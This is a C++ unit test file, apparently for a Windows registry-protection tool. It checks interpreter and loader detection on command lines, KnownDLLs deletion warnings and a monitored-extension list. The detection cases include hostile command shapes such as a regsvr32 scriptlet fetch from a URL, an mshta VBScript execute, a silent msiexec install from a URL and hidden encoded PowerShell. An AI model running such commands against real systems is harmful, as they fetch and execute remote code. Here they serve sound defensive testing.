// Command lines recognised by the program they start, the deletion places,
// and the extensions of the registry filter as a list stored by an earlier
// version gets them.
#include "model/commandLines.h"
#include "model/deletionPlaces.h"
#include "model/messages.h"
#include "model/monitoredExtensions.h"

#include <gtest/gtest.h>

#include <windows.h>

#include <string>

TEST(CommandLines, TheProgramOfACommandLineTellsAnInterpreterOrLoader)
{
    const struct {
        const char* text;
        bool interpreter;
    } cases[] = {
        // Each interpreter and loader, bare, with its extension, any case.
        {"powershell -enc AAAA", true},
        {"pwsh -c Get-Date", true},
        {"cmd /c fail.cmd", true},
        {"mshta vbscript:Close(Execute(\"x\"))", true},
        {"rundll32 C:\\x\\y.dll,Entry", true},
        {"regsvr32 /s /n /u /i:http://x/y.sct scrobj.dll", true},
        {"wscript //B C:\\x\\y.js", true},
        {"cscript C:\\x\\y.vbs", true},
        {"msiexec /i http://x/y.msi /q", true},
        {"POWERSHELL.EXE -nop -w hidden", true},
        {"Cmd.Exe", true},
        // With a path, with quotes, with both.
        {"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe -enc AAAA", true},
        {"\"C:\\Windows\\System32\\cmd.exe\" /c x", true},
        {"\"C:\\Program Files\\PowerShell\\7\\pwsh.exe\" -File x.ps1", true},
        {"%SystemRoot%\\system32\\rundll32.exe shell32.dll,Control_RunDLL", true},
        {"C:/Windows/System32/mshta.exe http://x/y.hta", true},
        {"%ComSpec% /c start x", true},
        {"   \tcscript.exe x.vbs", true},
        // A path with blanks, unquoted: the system goes on up to the ".exe".
        {"C:\\Program Files\\PowerShell\\7\\pwsh.exe -c x", true},
        {"\"C:\\Windows\\System32\\cmd.exe", true}, // the quote never closed
        // Not commands of an interpreter.
        {"", false},
        {"   ", false},
        {"fail.cmd", false},
        {"C:\\x\\fail.exe", false},
        {"cmdkey /list", false},
        {"powershellish -x", false},
        {"C:\\x\\mycmd.exe /c", false},
        {"C:\\cmd\\tool.exe", false},
        {"\"C:\\tools\\x.exe\" cmd /c y", false},
        {"C:\\tools\\x.exe powershell -enc AAAA", false},
        {"notepad C:\\x\\cmd.exe", false},
        {"C:\\Program Files\\cmd tools\\x.exe", false},
        {"C:\\x\\powershell.ps1", false},
        {"\"\"", false},
        {"2", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(startsInterpreter(c.text), c.interpreter) << c.text;
    EXPECT_FALSE(startsInterpreter(nullptr));
    EXPECT_TRUE(isInterpreterName("C:\\Windows\\SysWOW64\\regsvr32.exe"));
    EXPECT_FALSE(isInterpreterName("regsvr32.dll"));
    EXPECT_FALSE(isInterpreterName(nullptr));
}

TEST(DeletionPlaces, TheKnownDllsEntriesAndNothingElse)
{
    const char* const knownDlls = "System\\CurrentControlSet\\Control\\Session Manager\\KnownDLLs";
    EXPECT_EQ(deletionConsequence(HKEY_LOCAL_MACHINE, knownDlls, "kernel32"), MSG_KNOWN_DLL_DELETED);
    EXPECT_EQ(deletionConsequence(HKEY_LOCAL_MACHINE,
                                  "SYSTEM\\currentcontrolset\\control\\session manager\\knowndlls",
                                  "DllDirectory"),
              MSG_KNOWN_DLL_DELETED);
    EXPECT_EQ(deletionConsequence(HKEY_LOCAL_MACHINE, knownDlls, nullptr), MSG_KNOWN_DLL_DELETED);
    EXPECT_EQ(deletionConsequence(HKEY_CURRENT_USER, knownDlls, "kernel32"), 0);
    EXPECT_EQ(deletionConsequence(HKEY_LOCAL_MACHINE, "System\\CurrentControlSet\\Control\\Session Manager",
                                  "KnownDLLs"),
              0);
    EXPECT_EQ(deletionConsequence(HKEY_LOCAL_MACHINE, (std::string(knownDlls) + "\\Sub").c_str(), "x"), 0);
    EXPECT_EQ(
        deletionConsequence(HKEY_LOCAL_MACHINE, "Software\\Microsoft\\Windows\\CurrentVersion\\Run", "x"), 0);

    const struct {
        const char* pattern;
        const char* path;
        bool matches;
    } keys[] = {
        {"A\\*\\C", "a\\anything\\c", true},
        {"A\\*\\C", "A\\B\\C\\D", false},
        {"A\\*\\C", "A\\C", false},
        {"A\\*", "A\\B", true},
        {"A\\*", "A", false},
        {"A\\*", "A\\", false},
        {"AB", "A", false},
        {"A", "AB", false},
        {"*", "x", true},
    };
    for (const auto& c : keys)
        EXPECT_EQ(deletionKeyMatches(c.pattern, c.path), c.matches) << c.pattern << " / " << c.path;
}

// A list stored by an earlier version keeps the user's own entries, in their
// order, and gets the command and add-in types after them, each once.
TEST(MonitoredExtensions, TheCommandTypesAreAddedAfterTheUsersOwn)
{
    const struct {
        const char* list;
        const char* completed;
    } cases[] = {
        {".bat,.exe,.xyz", ".bat,.exe,.xyz,.cmd,.ps1,.wsf,.vbe,.jse,.lnk,.xll,.wll"},
        {".exe,.CMD,.lnk", ".exe,.CMD,.lnk,.ps1,.wsf,.vbe,.jse,.xll,.wll"},
        {"", ".cmd,.ps1,.wsf,.vbe,.jse,.lnk,.xll,.wll"},
        {".cmd,.ps1,.wsf,.vbe,.jse,.lnk,.xll,.wll", ".cmd,.ps1,.wsf,.vbe,.jse,.lnk,.xll,.wll"},
        // ".js" is not ".jse", nor ".cmdx" ".cmd".
        {".js,.cmdx", ".js,.cmdx,.cmd,.ps1,.wsf,.vbe,.jse,.lnk,.xll,.wll"},
    };
    for (const auto& c : cases) {
        tstr out;
        withAddedExtensions(c.list, out);
        EXPECT_STREQ(out.c_str(), c.completed) << c.list;
    }
    EXPECT_TRUE(isAddedExtension(".PS1"));
    EXPECT_FALSE(isAddedExtension(".exe"));
    EXPECT_FALSE(isAddedExtension(".js"));
}
